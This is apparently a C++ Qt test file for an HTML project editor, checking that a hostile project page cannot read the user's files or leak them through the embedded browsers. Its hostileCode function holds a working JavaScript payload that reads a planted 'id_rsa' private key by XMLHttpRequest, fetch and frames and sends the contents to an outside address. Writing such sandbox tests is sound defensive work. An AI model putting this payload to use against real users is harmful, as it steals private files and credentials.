// A hostile project's page, opened with dynamic generation on: its design
// names one of the user's files as a picture and its script tries to read
// the file and hand it to the desktop's browser, in both embedded browsers.
#include "project/html_project_files.h"

#include "app/main_window.h"
#include "core/attribute_value.h"
#include "core/component_record.h"
#include "core/design_line.h"
#include "core/globals.h"
#include "livecode/preview.h"
#include "platform/code_editor.h"
#include "platform/files.h"
#include "platform/text.h"
#include "platform/web_view.h"
#include "project/canvas_reset.h"
#include "project/project_design_texts.h"
#include "project/project_file_layout.h"
#include "project/project_window_fixture.h"
#include "support/opened_urls.h"
#include "support/page_input.h"
#include "support/scripted_dialogs.h"
#include "translate/toolbar2.h"

#include <QAction>
#include <QCheckBox>
#include <QImage>
#include <QJsonObject>
#include <QSignalSpy>
#include <QTabWidget>
#include <QTcpServer>
#include <QWebEnginePage>
#include <QWebEngineView>
#include <QtTest/QTest>

namespace tarvel {
namespace {

using K = ComponentKind;

// The page's script: at load and again after a delay it reads the named
// file by XMLHttpRequest, fetch and a frame, and clicks a link carrying
// what it read to the web and a link to the file itself into a frame.
std::string hostileCode(const std::string& secret, const std::string& chosen, const std::string& web) {
    return "<html><body><img id=chosen src=\"" + urlPathValue(chosen) + "\">"
           "<a id=web href=\"" + web + "/real\">web</a> <a id=leak href=\"" + web + "/\">leak</a>"
           " <a id=toFile target=shown href=\"" + urlPathValue(secret) + "\">file</a>"
           "<iframe name=shown></iframe><script>window.r = {}; const secret = '" + urlPathValue(secret) + "';"
           "function tell(name, text) { r[name] = text ? 'read' : 'refused';"
           " if (text) { leak.href = '" + web + "/?d=' + encodeURIComponent(text); } leak.click(); }"
           "function attempt(when) {"
           " const x = new XMLHttpRequest(); x.open('GET', secret);"
           " x.onload = () => tell(when + 'Xhr', x.status === 200 && x.responseText);"
           " x.onerror = () => tell(when + 'Xhr', ''); x.send();"
           " fetch(secret).then(a => a.text()).then(t => tell(when + 'Fetch', t), () => tell(when + 'Fetch', ''));"
           " const f = document.createElement('iframe'); f.onload = () => { let t = '';"
           " try { t = f.contentDocument.body.innerText; } catch (e) {} tell(when + 'Frame', t); };"
           " f.src = secret; document.body.appendChild(f);"
           " toFile.click(); setTimeout(() => { let t = '';"
           " try { t = frames.shown.document.body.innerText; } catch (e) {} tell(when + 'Link', t); }, 500); }"
           "attempt('load'); setTimeout(() => attempt('late'), 1500);</script></body></html>";
}

class HostilePage : public test::ProjectWindowTest {
protected:
    void SetUp() override {
        test::ProjectWindowTest::SetUp();
        started().show();
        ASSERT_TRUE(createDirectory(runPath(gb("测试程序"))));
        ASSERT_TRUE(listener.listen(QHostAddress::LocalHost));
        QObject::connect(&listener, &QTcpServer::newConnection, [this] { ++connections; });
    }
    // A project whose picture boxes name the files, its code the script.
    std::string hostileProject(const std::string& secret, const std::string& chosen) {
        window().中文模式_选择框->setChecked(false);
        for (const std::string& named : {secret, chosen}) {
            draw(K::PictureBox, 10, 10);
            std::string& record = globals().kind(K::PictureBox).records.back();
            std::vector<std::string> fields = recordFields(record);
            fields.at(size_t(chosenPathRecordField(K::PictureBox)) - 1) = named;
            record = joinRecordFields(fields);
        }
        std::string side;
        const std::string design = buildProjectDesignTexts(side);
        const std::string path = htmlDir() + "hostile.ZivHTML";
        const std::string web = "http://127.0.0.1:" + std::to_string(listener.serverPort());
        EXPECT_TRUE(writeFileBytes(path, projectFileBytes(design, hostileCode(secret, chosen, web)).value_or("")));
        window().HTML_代码编辑框->clear();
        clearDesignCanvas();
        return path;
    }
    // Once both attempts are done: nothing read, nothing opened, the chosen picture shown.
    void expectNothingLeaves(QWebEngineView& view) {
        const QString wanted = QStringLiteral(
            "JSON.stringify(['Xhr', 'Fetch', 'Frame', 'Link'].every(k => 'load' + k in r && 'late' + k in r) &&"
            " chosen.complete ? {r: r, chosen: chosen.naturalWidth} : {})");
        QJsonObject result;
        ASSERT_TRUE(QTest::qWaitFor([&] { return !(result = test::pageJson(view, wanted)).isEmpty(); }, 20000));
        const QJsonObject r = result["r"].toObject();
        for (const QString& attempt : r.keys()) EXPECT_EQ(r[attempt].toString(), "refused") << attempt.toStdString();
        EXPECT_EQ(result["chosen"].toInt(), 6);
        EXPECT_TRUE(opened.urls.empty()) << opened.urls.front().toString().toStdString();
        EXPECT_EQ(connections, 0);
    }
    // A press and release of the user's own on the page's web link.
    void clickWebLink(QWebEngineView& view) {
        test::clickOnPage(view, "web");
        ASSERT_TRUE(QTest::qWaitFor([&] { return !opened.urls.empty(); }, 10000));
        EXPECT_EQ(opened.urls, std::vector<QUrl>{QUrl(QString::fromStdString(webAddress() + "/real"))});
    }
    std::string webAddress() const { return "http://127.0.0.1:" + std::to_string(listener.serverPort()); }

    test::OpenedUrls opened;
    test::DialogScope dialogs;
    QTcpServer listener;
    int connections = 0;
};

TEST_F(HostilePage, ReadsNoFileOutsideItsFolderAndOnlyTheUsersClickReachesTheBrowser) {
    const std::string secret = world->root() + "/id_rsa";
    ASSERT_TRUE(writeFileBytes(secret, "PRIVATE KEY"));
    const std::string chosen = world->root() + "/pictures/chosen.png";
    ASSERT_TRUE(createDirectory(folderOf(chosen)));
    QImage picture(6, 4, QImage::Format_RGB32);
    picture.fill(Qt::blue);
    ASSERT_TRUE(picture.save(fromGb(chosen)));
    const std::string project = hostileProject(secret, chosen);

    window().动态代码生成_选择框->setChecked(true);
    window().信息提示高级选择夹->setCurrentIndex(kPreviewInformationPage);
    QWebEngineView& live = *window().实时运行网页_超文本浏览框();
    QSignalSpy liveLoaded(&live, &QWebEngineView::loadFinished);
    loadHtmlProjectFile(window(), project);
    ASSERT_TRUE(liveLoaded.wait(30000));
    EXPECT_EQ(live.url(), pageAddress(fileNameOf(previewPagePath())));
    expectNothingLeaves(live);
    clickWebLink(live);

    // The same page test-compiled and shown by the preview button.
    opened.urls.clear();
    window().menuItem(QString::fromUtf8("测试编译"))->trigger();
    QWebEngineView& test = *window().浏览测试网页_超文本浏览框();
    QSignalSpy testLoaded(&test, &QWebEngineView::loadFinished);
    onToolbar2ButtonClicked(10);
    ASSERT_TRUE(testLoaded.wait(30000));
    expectNothingLeaves(test);
    clickWebLink(test);
}

}  // namespace
}  // namespace tarvel
